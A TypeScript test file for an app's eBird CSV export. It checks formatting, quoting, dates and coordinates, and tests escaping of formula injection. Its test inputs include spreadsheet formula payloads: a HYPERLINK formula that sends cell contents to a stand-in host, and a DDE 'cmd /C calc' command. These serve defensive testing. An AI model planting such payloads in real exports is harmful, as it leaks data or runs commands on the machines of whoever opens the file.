import { csvCell } from '../../app/csvCell';
import { EBIRD_COLUMNS, ebirdCsv } from '../../app/ebirdCsv';
import { NotesData, type NoteFields } from '../../app/NotesData';
import { loadStateFinder } from '../../app/usState';
import { species } from '../doubles/catalogueRecord';

const catalogue = [
  species('Black_Phoebe', 'Black Phoebe', 'Sayornis nigricans'),
  species('Dark-eyed_Junco', 'Dark-eyed Junco', 'Junco hyemalis oreganus'),
];

const note = (fields: NoteFields) =>
  new NotesData({
    id: 'x_1',
    species: 'Black_Phoebe',
    dateTime: '2026-05-02 03:04:05',
    lastUpdated: '1',
    ...fields,
  });

test('every note as one row in the extended record format, byte for byte', () => {
  const csv = ebirdCsv(
    [
      note({ notes: 'on the wire', location: 'Creek', number: '2' }),
      note({
        notes: 'calling "fee-bee",\nthen flew\r\noff',
        location: 'Mill Creek, north bank',
        number: '',
        dateTime: '2026-12-20 12:00:00',
      }),
      note({
        species: 'Dark-eyed_Junco',
        notes: null,
        location: null,
        number: null,
        dateTime: null,
      }),
      note({ notes: 'a flock', location: 'Bay', number: ' 5-6 ' }),
    ],
    catalogue,
  );
  // An empty count becomes X, and so does ' 5-6 ', whose trimmed text moves to the front of the
  // comments as "Count: 5-6." Line breaks in a note turn into single spaces, so a row never spans
  // two lines. The date goes from 2026-05-02 to 05/02/2026, its time dropped, and stays empty when
  // null.
  expect(csv).toBe(
    'Black Phoebe,Sayornis,nigricans,2,on the wire,Creek,,,05/02/2026,,,,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,X,"calling ""fee-bee"", then flew off",' +
      '"Mill Creek, north bank",,,12/20/2026,,,,Incidental,,,,,,\r\n' +
      'Dark-eyed Junco,Junco,hyemalis oreganus,X,,,,,,,,,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,X,Count: 5-6. a flock,Bay,,,05/02/2026,,,,Incidental,,,,,,\r\n',
  );
  // Quoted fields are blanked before splitting, so the comma in "Mill Creek, north bank" is not
  // counted as a separator. The slice drops the empty string after the final line end.
  for (const row of csv.split('\r\n').slice(0, -1)) {
    expect(row.replace(/"[^"]*(""[^"]*)*"/g, '').split(',')).toHaveLength(EBIRD_COLUMNS.length);
  }
});

test('a note of a species the catalogue no longer has keeps its row, names left empty', () => {
  expect(ebirdCsv([note({ species: 'Gone_Bird', number: '1' })], catalogue)).toBe(
    ',,,1,,,,,05/02/2026,,,,Incidental,,,,,,\r\n',
  );
});

test('a note with its place and time: coordinates, state, country and the 24-hour start time', async () => {
  const findState = await loadStateFinder();
  const csv = ebirdCsv(
    [
      note({
        number: '1',
        latitude: 30.2672,
        longitude: -97.7431,
        observedAt: '2026-05-02T15:04:05-05:00',
      }),
      // Offshore: the point goes out, with no state and no country.
      note({ number: '2', latitude: 27, longitude: -92, observedAt: '2026-05-02T07:30:00-05:00' }),
      // A day picked after the note was written: its time is not that day's.
      note({
        number: '3',
        dateTime: '2026-04-30 12:00:00',
        observedAt: '2026-05-02T09:00:00-05:00',
      }),
    ],
    catalogue,
    findState,
  );
  expect(csv).toBe(
    'Black Phoebe,Sayornis,nigricans,1,,,30.26720,-97.74310,05/02/2026,15:04,TX,US,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,2,,,27.00000,-92.00000,05/02/2026,07:30,,,Incidental,,,,,,\r\n' +
      'Black Phoebe,Sayornis,nigricans,3,,,,,04/30/2026,,,,Incidental,,,,,,\r\n',
  );
});

test('no notes, no rows', () => {
  expect(ebirdCsv([], catalogue)).toBe('');
});

describe('a cell a spreadsheet would run as a formula opens as text', () => {
  test.each([
    [
      '=HYPERLINK("http://x.test/?q="&A1,"Open")',
      '"\'=HYPERLINK(""http://x.test/?q=""&A1,""Open"")"',
    ],
    ['=1+2', "'=1+2"],
    ['+1', "'+1"],
    ['-2', "'-2"],
    ['@SUM(A1:A9)', "'@SUM(A1:A9)"],
    ['\t=1+1', "'\t=1+1"],
    ['\r=1+1', '"\'\r=1+1"'],
    ['\t', "'\t"],
    ['  =1+1', "'  =1+1"],
    [' +1', "' +1"],
    ['\u00a0-2', "'\u00a0-2"],
    ['  @A1', "'  @A1"],
    ["=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"],
    ["-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0"],
    ['=A1,B1', '"\'=A1,B1"'],
    ['@"x"', '"\'@""x"""'],
  ])('%j is written %j', (text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  test.each([
    ['Mill Creek', 'Mill Creek'],
    ['5-6', '5-6'],
    ['birder@example.test', 'birder@example.test'],
    ['1+1', '1+1'],
    ["'=1", "'=1"],
    ['', ''],
  ])('%j stays %j', (text, cell) => {
    expect(csvCell(text)).toBe(cell);
  });

  test('in a note: the location, the comment and a count typed as a formula', () => {
    const csv = ebirdCsv(
      [note({ location: '=HYPERLINK("http://x.test","y")', notes: '@SUM(1)', number: '=1+2' })],
      catalogue,
    );
    expect(csv).toBe(
      'Black Phoebe,Sayornis,nigricans,X,Count: =1+2. @SUM(1),' +
        '"\'=HYPERLINK(""http://x.test"",""y"")",,,05/02/2026,,,,Incidental,,,,,,\r\n',
    );
    const hostile = ebirdCsv([note({ notes: '-2 seen', number: '4' })], catalogue);
    expect(hostile).toContain(",4,'-2 seen,");
  });
});
